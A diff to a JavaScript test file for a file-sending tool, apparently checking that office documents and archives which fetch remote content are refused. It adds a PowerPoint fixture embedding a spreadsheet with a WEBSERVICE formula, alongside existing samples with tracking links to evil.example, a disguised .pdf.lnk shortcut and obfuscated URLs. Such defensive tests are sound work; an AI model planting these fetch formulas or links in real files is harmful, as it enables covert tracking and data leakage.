@@ -398,6 +398,14 @@ test('an office document that fetches something, or leads to a private code, is 
   };
   const files = new Map([
     ['tea.docx', letter('https://tea.example/leaf.png')],
+    [
+      'Chart.pptx',
+      zip({
+        'ppt/printerSettings1.bin': '<!DOCTYPE plist "http://www.apple.com/DTDs/PropertyList-1.0.dtd">',
+        'ppt/embeddings/Sheet1.xlsx': zip({ 'xl/a.xml': '<f>SUM(A1:A2)</f>' }),
+      }),
+    ],
+    ['Spy.pptx', zip({ 'ppt/embeddings/Sheet1.xlsx': zip({ 'xl/a.xml': '<f>WEBSERVICE(A1)</f>' }) })],
     ['spy.docx', letter('https://evil.example/445566.png')],
     ['Bill.zip', zip({ 'Bill.pdf.lnk': '' })],
     ['Film.zip', zip({ 'Film.pdf': pdfLeadingTo('https://evil.example/445566') })],
@@ -455,7 +463,7 @@ test('an office document that fetches something, or leads to a private code, is 
   expect(await packed.text('Tea.html')).toMatch(/\n<p>Green$/);
   for (const name of ['Film.zip', 'Film.pdf', 'Spy.png', 'Code.docx', 'Call.docx'])
     expect(await use('send_file', { name, path: name })).toContain('Leave it out');
-  for (const name of ['Tea.pdf', 'Tea.png'])
+  for (const name of ['Tea.pdf', 'Tea.png', 'Chart.pptx'])
     expect(await use('send_file', { name, path: name })).toContain('is in the chat now');
   expect(await use('send_file', { name: 'Run.pdf', path: 'Run.pdf' })).toContain('is in the chat now');
   for (const content of ['See www.evil.example/445566', 'See h**ttps**://evil.example/445566'])
@@ -491,7 +499,7 @@ test('an office document that fetches something, or leads to a private code, is 
     expect(await use('send_file', { name, path: 'songs' })).toContain("can't make");
   expect(await use('send_file', { name: 'Trip.gpx', path: 'walk' })).toContain('Leave it out');
   expect(await use('send_file', { name: 'spy.docx', path: 'spy.docx' })).toContain('Leave it out');
-  for (const name of ['spy.xlsx', 'Calc.xlsx'])
+  for (const name of ['spy.xlsx', 'Calc.xlsx', 'Spy.pptx'])
     expect(await use('send_file', { name, path: name })).toContain('which could load');
 });
 
